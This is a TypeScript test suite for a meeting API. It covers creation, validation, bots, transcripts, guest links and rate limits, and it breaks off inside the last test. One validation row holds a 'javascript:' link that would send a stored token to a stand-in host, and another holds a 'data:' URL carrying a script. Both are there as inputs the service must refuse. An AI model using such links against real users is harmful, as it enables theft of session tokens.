/*
 * Exercises the meeting API over HTTP, from creation and listing through bots, phone recordings,
 * transcripts, calls and guest links to audio download. One service with demo data serves nearly
 * the whole run and its meetings accumulate, so tests compare counts before and after, or work on
 * meetings they created themselves. `owner` is the token used by default, and `envelope` rereads a
 * meeting after an action. Work the service does in the background is awaited with `eventually`.
 * The in-app call test starts a second, slower service, and the join limit is also tested directly
 * with a clock of its own.
 */
import { createHash } from 'node:crypto';

import { createJoinLimit } from '../src/modules/meetings/guest';
import { DEMO, eventually, postFrom, startTestService, type TestService } from './harness';

let service: TestService;
let owner: string;

beforeAll(async () => {
  // At this speed the bot, transcription and report stages fit within the five seconds that
  // `eventually` waits by default.
  service = await startTestService({ speed: 1000 });
  owner = await service.login();
});

afterAll(async () => {
  await service.close();
});

// The demo's second organisation has one participant, created after the first organisation's people.
const foreignParticipant = 8;
/**
 * Counts rows in the database itself rather than through the listing, so a meeting created by
 * mistake is noticed whatever the API would show.
 */
const countMeetings = () => (service.service.ctx.db.prepare('SELECT COUNT(*) AS n FROM meetings').get() as { n: number }).n;
/**
 * Gives the whole response body: `meeting`, with `segments`, `transcript`, `report` and
 * `audio_url` beside it. The status is not checked, so after a refusal the tests would read an
 * error body here.
 */
const envelope = async (id: number, token = owner) => (await service.request('GET', `/meetings/${id}`, { token })).body;

describe('creation', () => {
  it('answers a repeated client request id with the first meeting and creates nothing', async () => {
    const body = { client_request_id: 'mobile-1-abc-def', type: 'inperson', action: 'schedule', name: 'Réunion unique', date: '2027-01-04', time: '10:00' };
    const first = await service.request('POST', '/meetings', { token: owner, body });
    expect(first.status).toBe(201);
    const before = countMeetings();
    // The corrected name is ignored. Status 200 instead of 201 marks the repeat, and the body
    // equals the first meeting, still under its first name.
    const again = await service.request('POST', '/meetings', { token: owner, body: { ...body, name: 'Nom corrigé entre-temps' } });
    expect(again.status).toBe(200);
    expect(again.body.meeting).toEqual(first.body.meeting);
    expect(countMeetings()).toBe(before);

    // The same id from another user is another request.
    const admin = await service.login(DEMO.admin);
    const theirs = await service.request('POST', '/meetings', { token: admin, body });
    expect(theirs.status).toBe(201);
    expect(theirs.body.meeting.id).not.toBe(first.body.meeting.id);
  });

  it('creates the meeting once when the answer to the first request is lost', async () => {
    // Makes the service drop its answer to the next creation. The path is given in full because
    // the `/dev` routes lie outside the API base that the harness would otherwise put in front.
    await service.request('POST', `${service.origin}/dev/faults`, { body: { drop_next: 'POST /api/v1/meetings' } });
    const body = { client_request_id: 'mobile-2-lost-answer', type: 'online', action: 'schedule', name: 'Réponse perdue', platform: 'Zoom', url: '' };
    const before = countMeetings();
    // The client sees a network failure although the meeting was stored. From n meetings the count
    // goes to n + 1 here and stays there after the retry, which finds the row by its client
    // request id and answers 200.
    await expect(service.request('POST', '/meetings', { token: owner, body })).rejects.toThrow();
    expect(countMeetings()).toBe(before + 1);
    const retry = await service.request('POST', '/meetings', { token: owner, body });
    expect(retry.status).toBe(200);
    expect(retry.body.meeting).toMatchObject({ name: 'Réponse perdue', status: 'scheduled', url: '' });
    expect(countMeetings()).toBe(before + 1);
  });

  // Each row gives the title of the case, the fields of the body and the field the error must be
  // filed under. The `data:` link starts with a blank and capitals, so comparing the raw prefix
  // would let it through; the `javascript:` link is merely scheduled, which shows that links are
  // checked even when no bot is sent.
  it.each([
    ['a blank name', { type: 'inperson', name: '   ' }, 'name'],
    ['an unknown type', { type: 'hybrid', name: 'x' }, 'type'],
    ['a bot started without a link', { type: 'online', action: 'start', platform: 'Zoom', url: ' ', name: 'x' }, 'url'],
    ['a javascript: link', { type: 'online', action: 'schedule', platform: 'Zoom', url: 'javascript:fetch("//x.test/"+localStorage.token)', name: 'x' }, 'url'],
    ['a data: link', { type: 'online', action: 'start', platform: 'Zoom', url: ' DATA:text/html,<script>1</script>', name: 'x' }, 'url'],
    ['an unknown platform', { type: 'online', platform: 'Skype', name: 'x' }, 'platform'],
    ['an unknown language', { type: 'inperson', name: 'x', language: 'de' }, 'language'],
    ['an impossible date', { type: 'inperson', name: 'x', date: '2027-02-30' }, 'date'],
    ['a malformed time', { type: 'inperson', name: 'x', time: '9h' }, 'time'],
    ['another organisation’s participant', { type: 'inperson', name: 'x', participants: [foreignParticipant] }, 'participants'],
    ['a participant id that is not a number', { type: 'inperson', name: 'x', participants: ['a'] }, 'participants'],
  ])('refuses %s with 422 and the field', async (_case, body, field) => {
    const before = countMeetings();
    // Rows about the same field share an id, `bad-url` for instance three times. This works only
    // as long as a refused request stores nothing; otherwise the next row would get the earlier
    // meeting back instead of a 422.
    const answer = await service.request('POST', '/meetings', { token: owner, body: { client_request_id: `bad-${field}`, ...body } });
    expect(answer.status).toBe(422);
    expect(answer.body.errors[field]).toEqual([expect.any(String)]);
    expect(countMeetings()).toBe(before);
  });

  it('keeps a name with surrounding blanks as sent and attaches participants and invitations', async () => {
    const answer = await service.request('POST', '/meetings', {
      token: owner,
      body: { type: 'inperson', action: 'schedule', name: '  Atelier  ', participants: [2, 1], invited_user_ids: [3] },
    });
    // Blanks count only when the name has nothing else, as in the refused `'   '` above; here they
    // come back untouched. The participants also keep the order in which they were sent, 2 before
    // 1.
    expect(answer.body.meeting).toMatchObject({ name: '  Atelier  ', participants: [2, 1], platform: '' });
    // An in-person meeting has no bot, and the key is left out of the JSON rather than sent as
    // null.
    expect(answer.body.meeting.bot_id).toBeUndefined();
  });
});

describe('listing', () => {
  // Each row pairs a query with a predicate that picks the same meetings from the full list.
  // `100%` must find nothing, and the percent sign must reach the service as an ordinary
  // character.
  it.each([
    [{ status: 'live' }, (m: { status: string }) => m.status === 'live'],
    [{ type: 'inperson' }, (m: { type: string }) => m.type === 'inperson'],
    [{ q: 'maquettes' }, (m: { name: string }) => m.name.includes('maquettes')],
    [{ q: '100%' }, () => false],
    // Case and accents aside, as people type on a phone.
    [{ q: 'RETROSPECTIVE' }, (m: { name: string }) => m.name.startsWith('Rétrospective')],
    [{ q: 'RÉUNION' }, (m: { name: string }) => m.name.startsWith('Réunion')],
  ])('filters with %j', async (query, keep) => {
    // The expected ids come from the unfiltered list of the same service, so meetings added by
    // earlier tests do no harm, and the filter must also keep the list's order. The search matches
    // inside a name, as `maquettes` shows, while the `Réunion` predicate wants the word at the
    // start. A meeting such as `Longue réunion`, created further down, must therefore not exist
    // yet when this runs.
    const all = (await service.request('GET', '/meetings', { token: owner })).body.data;
    // `URLSearchParams` encodes the accents and turns `100%` into `100%25`; a bare percent sign
    // would be a malformed escape in the URL.
    const answer = await service.request('GET', `/meetings?${new URLSearchParams(query as Record<string, string>)}`, { token: owner });
    expect(answer.body.data.map((m: { id: number }) => m.id)).toEqual(all.filter(keep).map((m: { id: number }) => m.id));
  });

  it('counts the dashboard for the caller’s organisation', async () => {
    const stats = (await service.request('GET', '/dashboard/stats', { token: owner })).body;
    const all = (await service.request('GET', '/meetings', { token: owner })).body.data;
    // Holds only while the listing returns every meeting in one answer; with paging, `data` would
    // be shorter than the total.
    expect(stats.totalMeetings).toBe(all.length);
    expect(stats.recentMeetings.length).toBeLessThanOrEqual(5);
    expect(stats.totalParticipants).toBeGreaterThan(0);
  });
});

describe('a bot meeting from start to report', () => {
  it('sends the bot, records, transcribes with progress and writes the report', async () => {
    const created = await service.request('POST', '/meetings', {
      token: owner,
      body: { client_request_id: 'bot-flow', type: 'online', action: 'start', name: 'Revue avec bot', platform: 'Google Meet', url: 'https://meet.google.com/abc-defg-hij', participants: [1, 2] },
    });
    expect(created.status).toBe(201);
    const id = created.body.meeting.id as number;
    // The answer comes before the bot has joined: the meeting is already live while the bot is
    // still pending. The status reaches `recording` later, which is why the next step polls.
    expect(created.body.meeting).toMatchObject({ status: 'live', bot_status: 'pending', bot_id: expect.any(String) });
    expect(created.body.bot_error).toBeUndefined();

    await eventually(async () => (await envelope(id)).meeting.bot_status === 'recording');
    // Let the bot record some service time (one real millisecond is a second here).
    await new Promise((resolve) => setTimeout(resolve, 120));

    // Transcription has to wait for the end of the recording, and a meeting can be stopped only
    // once: the first stop gives 200, the second 409.
    expect((await service.request('POST', `/meetings/${id}/transcribe`, { token: owner })).status).toBe(409);
    expect((await service.request('POST', `/meetings/${id}/stop`, { token: owner })).status).toBe(200);
    expect((await service.request('POST', `/meetings/${id}/stop`, { token: owner })).status).toBe(409);
    const stopped = await envelope(id);
    expect(stopped.meeting.status).toBe('completed');
    expect(stopped.audio_url).toBe(`/meetings/${id}/audio`);

    // The bot's recording goes to transcription by itself.
    const stages = new Set<string>();
    // Asking by hand conflicts with the transcription that the stop has already set going.
    expect((await service.request('POST', `/meetings/${id}/transcribe`, { token: owner })).status).toBe(409);
    // Polling every 20 ms can miss a short stage, so the stages seen are collected and later
    // checked only for unexpected names, not for completeness. An expectation that fails inside
    // the callback ends the test at once, because `eventually` does not catch errors and try
    // again.
    const done = await eventually(async () => {
      const progress = (await service.request('GET', `/meetings/${id}/transcript-status`, { token: owner })).body;
      stages.add(progress.stage);
      // The total must be known as soon as this stage is reported, so that a client can work out a
      // share without dividing by zero.
      if (progress.stage === 'transcribing') expect(progress.progress.total).toBeGreaterThan(0);
      return progress.stage === 'completed' ? progress : null;
    });
    expect(done.progress.completed).toBe(done.progress.total);
    expect([...stages].every((stage) => ['queued', 'transcribing', 'completed'].includes(stage))).toBe(true);

    const transcribed = await envelope(id);
    expect(transcribed.transcript).toEqual({ status: 'completed' });
    expect(transcribed.can_edit_transcript).toBe(true);
    expect(transcribed.segments.length).toBeGreaterThanOrEqual(6);
    // At least one turn must stay without a participant, although two were named at creation; a
    // client has to cope with voices nobody has been matched to.
    expect(transcribed.segments.some((s: { participant_id: number | null }) => s.participant_id === null)).toBe(true);

    // The request answers with the id of the report before its text is finished; only the
    // meeting's envelope tells when it is ready.
    const generated = await service.request('POST', `/meetings/${id}/reports/generate`, { token: owner });
    expect(generated.status).toBe(200);
    expect(generated.body.report.id).toEqual(expect.any(Number));
    await eventually(async () => (await envelope(id)).report?.status === 'ready');
  });

  it('reports an unusable link as a bot error while keeping the meeting', async () => {
    // A link that is no URL at all does not stop the creation. The bot fails within the same
    // request, so the error stands in the answer beside the meeting, not in a 422 as for a blank
    // link.
    const created = await service.request('POST', '/meetings', {
      token: owner,
      body: { type: 'online', action: 'start', name: 'Lien cassé', platform: 'Zoom', url: 'pas un lien' },
    });
    expect(created.status).toBe(201);
    expect(created.body.bot_error).toEqual(expect.any(String));
    expect(created.body.meeting).toMatchObject({ status: 'live', bot_status: 'failed' });

    // This link is well formed but does not belong to the platform. The failure is awaited by
    // polling, and its message is then read from the meeting itself rather than from the
    // creation's answer.
    const wrongHost = await service.request('POST', '/meetings', {
      token: owner,
      body: { type: 'online', action: 'start', name: 'Mauvaise plateforme', platform: 'Zoom', url: 'https://example.com/room' },
    });
    const id = wrongHost.body.meeting.id as number;
    const failed = await eventually(async () => {
      const meeting = (await envelope(id)).meeting;
      return meeting.bot_status === 'failed' ? meeting : null;
    });
    expect(failed.bot_error).toEqual(expect.any(String));
  });

  it('refuses actions in the wrong state', async () => {
    // Without an `action` the meeting is not started, so there is nothing to stop, transcribe or
    // report on, and each of the three is refused with 409.
    const created = await service.request('POST', '/meetings', { token: owner, body: { type: 'inperson', name: 'Plus tard' } });
    const id = created.body.meeting.id as number;
    for (const path of ['stop', 'transcribe', 'reports/generate']) {
      const answer = await service.request('POST', `/meetings/${id}/${path}`, { token: owner });
      // Comparing the pair makes a failure show which of the paths gave the wrong status.
      expect([path, answer.status]).toEqual([path, 409]);
      expect(answer.body.message).toEqual(expect.any(String));
    }
    // Starting works exactly once: the same request is a conflict when the meeting is already
    // live.
    expect((await service.request('POST', `/meetings/${id}/start`, { token: owner })).status).toBe(200);
    expect((await service.request('POST', `/meetings/${id}/start`, { token: owner })).status).toBe(409);
  });

  it('counts uploaded fragments once and transcribes the phone’s recording on request', async () => {
    const created = await service.request('POST', '/meetings', { token: owner, body: { type: 'inperson', action: 'start', name: 'Enregistrée au téléphone' } });
    const id = created.body.meeting.id as number;
    // Calls `fetch` directly because the harness turns bodies into JSON. No content type is set,
    // so that `fetch` can write the multipart header with its boundary.
    const upload = async (sequence: number) => {
      const form = new FormData();
      form.append('sequence', String(sequence));
      form.append('duration_ms', '30000');
      form.append('file', new Blob([new Uint8Array(2048)], { type: 'audio/mp4' }), `f${sequence}.m4a`);
      const answer = await fetch(`${service.api}/meetings/${id}/recording/fragments`, { method: 'POST', headers: { Authorization: `Bearer ${owner}` }, body: form });
      return { status: answer.status, body: await answer.json() };
    };
    // Compared in full, so an additional field in the answer would fail too. One fragment of 30000
    // ms gives 30 acknowledged seconds, and with only sequence 0 stored the first, the highest and
    // the stored-through number are all 0.
    expect((await upload(0)).body).toEqual({
      sequence: 0, acknowledged_ms: 30000, acknowledged_seconds: 30, first_sequence: 0, stored_through: 0, highest_sequence: 0, gaps: [],
    });
    expect((await upload(1)).body.acknowledged_seconds).toBe(60);
    // The phone may repeat a fragment whose answer it never got. Sequence 1 sent twice still
    // leaves 2 × 30 = 60 seconds, not 90.
    expect((await upload(1)).body.acknowledged_seconds).toBe(60);

    expect((await service.request('POST', `/meetings/${id}/stop`, { token: owner })).status).toBe(200);
    const stopped = await envelope(id);
    // Unlike a bot's recording, the phone's is not transcribed by the stop; the transcript is
    // missing until it is asked for below.
    expect(stopped.transcript).toBeUndefined();
    expect(stopped.audio_url).toBe(`/meetings/${id}/audio`);
    expect((await service.request('POST', `/meetings/${id}/transcribe`, { token: owner })).status).toBe(200);
    await eventually(async () => (await envelope(id)).transcript?.status === 'completed');
    // Once the meeting is over, a late fragment is refused, even one with a new sequence number.
    expect((await upload(2)).status).toBe(409);
  });

  it('refuses a sequence sent again with other audio, logs every upload, and refuses on the fault switch', async () => {
    const created = await service.request('POST', '/meetings', { token: owner, body: { type: 'inperson', action: 'start', name: 'Fragments rejoués' } });
    const id = created.body.meeting.id as number;
    // `fill` decides the bytes of the fragment: the same value makes a true repeat, another value
    // makes different audio under the same number.
    const upload = async (sequence: number, fill: number) => {
      const form = new FormData();
      form.append('sequence', String(sequence));
      form.append('duration_ms', '5000');
      form.append('file', new Blob([new Uint8Array(512).fill(fill)], { type: 'audio/webm' }), `f${sequence}.webm`);
      const answer = await fetch(`${service.api}/meetings/${id}/recording/fragments`, { method: 'POST', headers: { Authorization: `Bearer ${owner}` }, body: form });
      return { status: answer.status, body: await answer.json() };
    };
    expect((await upload(0, 1)).status).toBe(200);
    expect((await upload(0, 1)).body).toMatchObject({ acknowledged_ms: 5000, stored_through: 0 });
    // Accepting this would replace audio already acknowledged to the phone, so it is a conflict
    // rather than a repeat.
    const replaced = await upload(0, 2);
    expect(replaced).toMatchObject({ status: 409, body: { message: 'Ce fragment a déjà été reçu avec un autre contenu.' } });

    const path = `/api/v1/meetings/${id}/recording/fragments`;
    // The switch applies to one request. The first upload of sequence 1 gets the configured status
    // and message, and the identical second one is stored, which brings the total to 2 × 5000 ms.
    const fault = await service.request('POST', `${service.origin}/dev/faults`, { body: { refuse_next: `POST ${path}`, status: 409, message: 'Refusé pour l’essai.' } });
    expect(fault.status).toBe(200);
    expect(await upload(1, 3)).toMatchObject({ status: 409, body: { message: 'Refusé pour l’essai.' } });
    expect((await upload(1, 3)).body).toMatchObject({ acknowledged_ms: 10000, stored_through: 1 });

    const log = await service.request('GET', `${service.origin}/dev/meetings/${id}/recording/uploads`, { token: owner });
    // Five uploads were sent, but only three are logged: the first, its exact repeat and the
    // accepted sequence 1. The one with other audio and the one refused by the switch leave no
    // entry.
    expect(log.body.uploads.map((entry: { sequence: number }) => entry.sequence)).toEqual([0, 0, 1]);
    expect(log.body.uploads[0]).toMatchObject({ bytes: 512, duration_ms: 5000, digest: expect.stringMatching(/^[0-9a-f]{64}$/) });
    // Equal bytes give equal digests, so the log shows that the repeat carried the same audio.
    expect(log.body.uploads[0].digest).toBe(log.body.uploads[1].digest);
  });

  it('answers each upload with a summary of fixed size: what is stored through, and the gaps above it', async () => {
    const created = await service.request('POST', '/meetings', { token: owner, body: { type: 'inperson', action: 'start', name: 'Longue réunion' } });
    const id = created.body.meeting.id as number;
    const upload = async (sequence: number) => {
      const form = new FormData();
      form.append('sequence', String(sequence));
      form.append('duration_ms', '5000');
      // The bytes depend only on the sequence, so sending 4 again below counts as a repeat and not
      // as a conflict.
      form.append('file', new Blob([new Uint8Array(64).fill(sequence % 256)], { type: 'audio/webm' }), `f${sequence}.webm`);
      const answer = await fetch(`${service.api}/meetings/${id}/recording/fragments`, { method: 'POST', headers: { Authorization: `Bearer ${owner}` }, body: form });
      // The size is taken from the header because the length of the answer is what the end of this
      // test compares.
      return { size: Number(answer.headers.get('content-length')), body: await answer.json() };
    };
    // The steps build on each other and must stay in this order. Gaps are pairs with both ends
    // included. With 0, 3 and 7 stored, 1 to 2 and 4 to 6 are missing. When 2 arrives, [1, 1] is
    // left; when 1 arrives, 0 to 3 are complete and `stored_through` jumps from 0 to 3. The last
    // step repeats 4 and still counts 8 fragments × 5000 ms = 40000.
    const steps: [number, object][] = [
      [0, { stored_through: 0, highest_sequence: 0, gaps: [] }],
      [3, { stored_through: 0, highest_sequence: 3, gaps: [[1, 2]] }],
      [7, { stored_through: 0, highest_sequence: 7, gaps: [[1, 2], [4, 6]] }],
      [2, { stored_through: 0, highest_sequence: 7, gaps: [[1, 1], [4, 6]] }],
      [1, { stored_through: 3, highest_sequence: 7, gaps: [[4, 6]] }],
      [5, { stored_through: 3, highest_sequence: 7, gaps: [[4, 4], [6, 6]] }],
      [6, { stored_through: 3, highest_sequence: 7, gaps: [[4, 4]] }],
      [4, { stored_through: 7, highest_sequence: 7, gaps: [] }],
      [4, { stored_through: 7, acknowledged_ms: 40000 }],
    ];
    for (const [sequence, expected] of steps) {
      expect([sequence, (await upload(sequence)).body]).toEqual([sequence, expect.objectContaining({ sequence, first_sequence: 0, ...expected })]);
    }

    const sizes: number[] = [];
    // Sent one after another, so no gap opens and the answers differ only in their numbers.
    for (let sequence = 8; sequence < 200; sequence += 1) sizes.push((await upload(sequence)).size);
    // Only the digits of the numbers grow.
    expect(Math.max(...sizes) - Math.min(...sizes)).toBeLessThanOrEqual(12);
    const full = await service.request('GET', `/meetings/${id}/recording`, { token: owner });
    expect(full.body).toMatchObject({ acknowledged_ms: 200 * 5000, acknowledged_seconds: 1000 });
    // The complete list of sequences is available here, from the recording itself, and not in the
    // answers to the uploads.
    expect(full.body.sequences).toEqual(Array.from({ length: 200 }, (_, index) => index));
  });

  it('fails the transcription of an in-person meeting that received no audio', async () => {
    const created = await service.request('POST', '/meetings', { token: owner, body: { type: 'inperson', action: 'start', name: 'Sans audio' } });
    const id = created.body.meeting.id as number;
    await service.request('POST', `/meetings/${id}/stop`, { token: owner });
    await service.request('POST', `/meetings/${id}/transcribe`, { token: owner });
    // The lack of audio shows up as a failed stage with a message, so a client that polls the
    // status must treat `failed` as an end as well as `completed`.
    const failed = await eventually(async () => {
      const progress = (await service.request('GET', `/meetings/${id}/transcript-status`, { token: owner })).body;
      return progress.stage === 'failed' ? progress : null;
    });
    expect(failed.message).toEqual(expect.any(String));
    expect((await envelope(id)).transcript).toEqual({ status: 'failed' });
  });
});

// These tests change the same demo transcript one after the other, so each reads the segments
// afresh instead of relying on their original text or number.
describe('transcript corrections', () => {
  // "Réunion de lancement du projet Lenoir" of the demo has a completed transcript.
  const meetingId = () =>
    (service.service.ctx.db.prepare("SELECT id FROM meetings WHERE name = 'Réunion de lancement du projet Lenoir'").get() as { id: number }).id;

  it('edits text, attributes speakers and renames a voice', async () => {
    // Looked up inside the test because the service does not exist yet when the body of `describe`
    // runs.
    const id = meetingId();
    const [first] = (await envelope(id)).segments;
    expect((await service.request('PATCH', `/meetings/${id}/segments/${first.id}`, { token: owner, body: { text: 'Texte corrigé.' } })).status).toBe(200);
    expect((await service.request('PATCH', `/meetings/${id}/segments/${first.id}`, { token: owner, body: { text: '  ' } })).status).toBe(422);
    // A participant of another organisation is refused just like an invalid value, as it is when a
    // meeting is created.
    expect((await service.request('PATCH', `/meetings/${id}/segments/${first.id}`, { token: owner, body: { participant_id: foreignParticipant } })).status).toBe(422);
    expect((await service.request('PATCH', `/meetings/${id}/segments/${first.id}`, { token: owner, body: { participant_id: 3 } })).status).toBe(200);
    let segment = (await envelope(id)).segments[0];
    expect(segment).toMatchObject({ text: 'Texte corrigé.', participant_id: 3, participant: { name: 'Sofia Martin' }, edited_by_user: true });

    // Setting the participant to null takes the attribution back, and the free name then stands
    // for the voice. This turn therefore counts among the unattributed ones below.
    await service.request('PATCH', `/meetings/${id}/segments/${first.id}`, { token: owner, body: { participant_id: null, speaker_name: 'Invitée' } });
    segment = (await envelope(id)).segments[0];
    expect(segment).toMatchObject({ participant_id: null, participant: null, speaker_name: 'Invitée' });

    const unknown = (await envelope(id)).segments.filter((s: { participant_id: number | null; speaker_label: string }) => s.participant_id === null);
    const label = unknown[unknown.length - 1].speaker_label;
    // The expected number covers only unattributed turns with this label. The label comes from the
    // last of them, so at least one turn is renamed.
    const expected = unknown.filter((s: { speaker_label: string }) => s.speaker_label === label).length;
    const renamed = await service.request('PATCH', `/meetings/${id}/segments/rename-speaker`, { token: owner, body: { current_label: label, new_name: 'Jeanne' } });
    expect(renamed.body).toEqual({ updated_count: expected });
  });

  it('splits a turn at a position and merges adjacent turns only', async () => {
    const id = meetingId();
    const before = (await envelope(id)).segments;
    const target = before[1];
    // A cut at 0 or at the full length would leave one half empty, and `abc` is no position at
    // all.
    for (const at of [0, target.text.length, 'abc']) {
      expect((await service.request('POST', `/meetings/${id}/segments/${target.id}/split`, { token: owner, body: { split_at: at } })).status).toBe(422);
    }
    expect((await service.request('POST', `/meetings/${id}/segments/${target.id}/split`, { token: owner, body: { split_at: 10 } })).status).toBe(200);
    const split = (await envelope(id)).segments;
    expect(split).toHaveLength(before.length + 1);
    // Each half is trimmed, so a blank next to the cut disappears. Joining the halves with one
    // space therefore need not give back the original text exactly.
    expect(split[1].text + ' ' + split[2].text).toBe(`${target.text.slice(0, 10).trim()} ${target.text.slice(10).trim()}`);

    // The first and third turns have the second between them; merging them would put its words out
    // of order.
    const apart = await service.request('POST', `/meetings/${id}/segments/merge`, { token: owner, body: { segment_ids: [split[0].id, split[2].id] } });
    expect(apart.status).toBe(422);
    // The ids are sent in reverse on purpose. The order of the transcript decides, and the merged
    // turn keeps the id of the earlier one, as the last line checks.
    const merged = await service.request('POST', `/meetings/${id}/segments/merge`, { token: owner, body: { segment_ids: [split[2].id, split[1].id] } });
    expect(merged.status).toBe(200);
    const after = (await envelope(id)).segments;
    expect(after).toHaveLength(before.length);
    expect(after[1].id).toBe(split[1].id);
  });

  it('lets a viewer-free organisation member edit but not another organisation', async () => {
    const other = await service.login(DEMO.other);
    const id = meetingId();
    const seg = (await envelope(id)).segments[0];
    // A 404 does not reveal that the meeting exists, as a 403 would.
    expect((await service.request('PATCH', `/meetings/${id}/segments/${seg.id}`, { token: other, body: { text: 'x' } })).status).toBe(404);
  });
});

describe('in-app call', () => {
  it('answers 425 while the room warms up, then a token, and runs the waiting room', async () => {
    // A service of its own at real speed: a thousand times faster, the room could be ready before
    // the first token request, and the 425 would never be seen.
    const slow = await startTestService({ speed: 1 });
    try {
      const token = await slow.login();
      const created = await slow.request('POST', '/meetings', { token, body: { type: 'online', action: 'start', platform: 'velmora Call', name: 'Appel' } });
      const id = created.body.meeting.id as number;
      expect(created.body.guest_url).toMatch(/\/meet\/velmora-/);
      expect((await slow.request('GET', `/meetings/${id}/call/token`, { token })).status).toBe(425);

      const guests = await slow.request('POST', `${slow.origin}/dev/meetings/${id}/guests`, { token, body: { names: ['Alice', 'Bob'] } });
      expect(guests.status).toBe(201);
      const status = (await slow.request('GET', `/meetings/${id}/call/status`, { token })).body;
      expect(status).toMatchObject({ status: 'live', recording_status: 'joining' });
      expect(status.requests.map((r: { name: string }) => r.name)).toEqual(['Alice', 'Bob']);
      const [alice] = status.requests;
      expect((await slow.request('PATCH', `/meetings/${id}/admissions/${alice.id}`, { token, body: { status: 'maybe' } })).status).toBe(422);
      expect((await slow.request('PATCH', `/meetings/${id}/admissions/${alice.id}`, { token, body: { status: 'approved' } })).status).toBe(200);
      // A decision is final. An unknown status is refused with 422 and changes nothing, the first
      // valid one is taken, and a different one afterwards is a conflict.
      expect((await slow.request('PATCH', `/meetings/${id}/admissions/${alice.id}`, { token, body: { status: 'denied' } })).status).toBe(409);
      // The decided request leaves the list, so only the second guest is still waiting.
      expect((await slow.request('GET', `/meetings/${id}/call/status`, { token })).body.requests).toHaveLength(1);

      // Any status other than 200 means trying again. The warm-up takes real time here, hence 8
      // seconds instead of the usual 5, and 15 for the test as a whole.
      const ready = await eventually(async () => {
        const answer = await slow.request('GET', `/meetings/${id}/call/token`, { token });
        return answer.status === 200 ? answer.body : null;
      }, 8000);
      expect(ready).toMatchObject({ token: expect.stringMatching(/^[\w-]+\.[\w-]+\.[\w-]+$/), wss_url: expect.any(String), recording_mode: 'audio' });
      // The token is a JWT, whose middle part holds the claims as base64url JSON. It is only
      // decoded here; the signature is not checked.
      const claims = JSON.parse(Buffer.from(ready.token.split('.')[1], 'base64url').toString());
      expect(claims.video).toMatchObject({ room: created.body.meeting.livekit_room, roomJoin: true });

      expect((await slow.request('POST', `/meetings/${id}/stop`, { token })).status).toBe(200);
      // The second guest was never answered, yet the list is empty: stopping the call also clears
      // the waiting room.
      expect((await slow.request('GET', `/meetings/${id}/call/status`, { token })).body).toMatchObject({ status: 'completed', requests: [] });
      expect((await slow.request('GET', `/meetings/${id}/call/token`, { token })).status).toBe(409);
    } finally {
      await slow.close();
    }
  }, 15000);
});

describe('guest link', () => {
  it('lets a guest ask to join, wait, and receive a room token once admitted', async () => {
    const created = await service.request('POST', '/meetings', { token: owner, body: { type: 'online', action: 'start', platform: 'velmora Call', name: 'Appel ouvert' } });
    const id = created.body.meeting.id as number;
    const room = created.body.meeting.livekit_room as string;
    const page = await fetch(created.body.guest_url);
    expect(page.headers.get('content-type')).toContain('text/html');
    // Its inline script runs under the strict policy by its hash alone.
    const script = /<script>([\s\S]*)<\/script>/.exec(await page.text())![1];
    // The browser hashes the exact text between the tags, blanks and line breaks included, so the
    // script is taken from the page as served. The regular expression runs to the last closing tag
    // and therefore fits a page with a single script.
    const hash = createHash('sha256').update(script).digest('base64');
    expect(page.headers.get('content-security-policy')).toContain(`script-src 'sha256-${hash}';`);
    expect((await service.request('GET', `/guest/${room}`)).body).toMatchObject({ name: 'Appel ouvert', status: 'live' });
    expect((await service.request('POST', '/guest/velmora-doesnotexist/requests', { body: { name: 'Alice' } })).status).toBe(404);
    expect((await service.request('POST', `/guest/${room}/requests`, { body: { name: ' ' } })).status).toBe(422);

    const asked = await service.request('POST', `/guest/${room}/requests`, { body: { name: 'Alice' } });
    expect(asked.status).toBe(201);
    // The guest has no account. The key returned with the request is what lets them follow it, and
    // a wrong key gets the same 404 as an unknown room.
    const follow = (key: string) => service.request('GET', `/guest/requests/${asked.body.id}`, { headers: { 'X-Guest-Key': key } });
    expect((await follow('wrong-key')).status).toBe(404);
    expect((await follow(asked.body.key)).body).toEqual({ status: 'pending' });
    // The exact comparison also shows that the host sees id and name but not the guest's key.
    expect((await service.request('GET', `/meetings/${id}/call/status`, { token: owner })).body.requests).toEqual([{ id: asked.body.id, name: 'Alice' }]);

    await service.request('PATCH', `/meetings/${id}/admissions/${asked.body.id}`, { token: owner, body: { status: 'approved' } });
    // The room token appears only now; the pending answer above consisted of the status alone.
    const admitted = (await follow(asked.body.key)).body;
    expect(admitted).toMatchObject({ status: 'approved', token: expect.any(String), wss_url: expect.any(String) });
    expect(JSON.parse(Buffer.from(admitted.token.split('.')[1], 'base64url').toString()).video.room).toBe(room);

    await service.request('POST', `/meetings/${id}/stop`, { token: owner });
    // The exact comparison shows that an admitted guest gets no further token once the meeting is
    // over.
    expect((await follow(asked.body.key)).body).toEqual({ status: 'ended' });
    expect((await service.request('POST', `/guest/${room}/requests`, { body: { name: 'Bob' } })).status).toBe(404);
  });
});

describe('waiting-room limit', () => {
  it('takes a few join requests per guest link and client a minute, however many arrive at once', async () => {
    const created = await service.request('POST', '/meetings', { token: owner, body: { type: 'online', action: 'start', platform: 'velmora Call', name: 'Appel très demandé' } });
    const { id, livekit_room: room } = created.body.meeting as { id: number; livekit_room: string };
    // All 200 leave together, because a limit that checks first and counts later would let several
    // through before the first is counted. Of these, 5 are accepted and the other 195 get 429.
    const answers = await Promise.all(
      Array.from({ length: 200 }, (_, i) => service.request('POST', `/guest/${room}/requests`, { body: { name: `Invité ${i}` } })),
    );
    const statuses = answers.map((answer) => answer.status);
    expect(statuses.filter((status) => status === 201)).toHaveLength(5);
    expect(statuses.filter((status) => status !== 201).every((status) => status === 429)).toBe(true);
    expect(answers.find((answer) => answer.status === 429)?.body.message).toMatch(/Réessayez/);
    // Another machine on the network still gets in.
    const other = await postFrom('127.0.0.5', `${service.api}/guest/${room}/requests`, { name: 'Bea' });
    expect(other.status).toBe(201);
    // Five from the first address and one from the second; the refused requests left nothing in
    // the waiting room.
    expect((await service.request('GET', `/meetings/${id}/call/status`, { token: owner })).body.requests).toHaveLength(6);
    await service.request('POST', `/meetings/${id}/stop`, { token: owner });
  });

  it('frees a place once a minute has passed since the oldest request', () => {
    // The clock is a plain variable, so a minute passes without waiting. With two places, requests
    // at 0 and 30 s fill the room. A third at 30 s is told to wait 30 s, until the one from 0 is a
    // minute old.
    let now = 0;
    const limit = createJoinLimit(2, () => now);
    limit.take('room', 'a');
    now += 30_000;
    limit.take('room', 'a');
    expect(() => limit.take('room', 'a')).toThrow(/Réessayez dans 30 s/);
    // Each room has its own count, so this one is accepted although the first room is full.
    limit.take('other-room', 'a');
    now += 30_000;
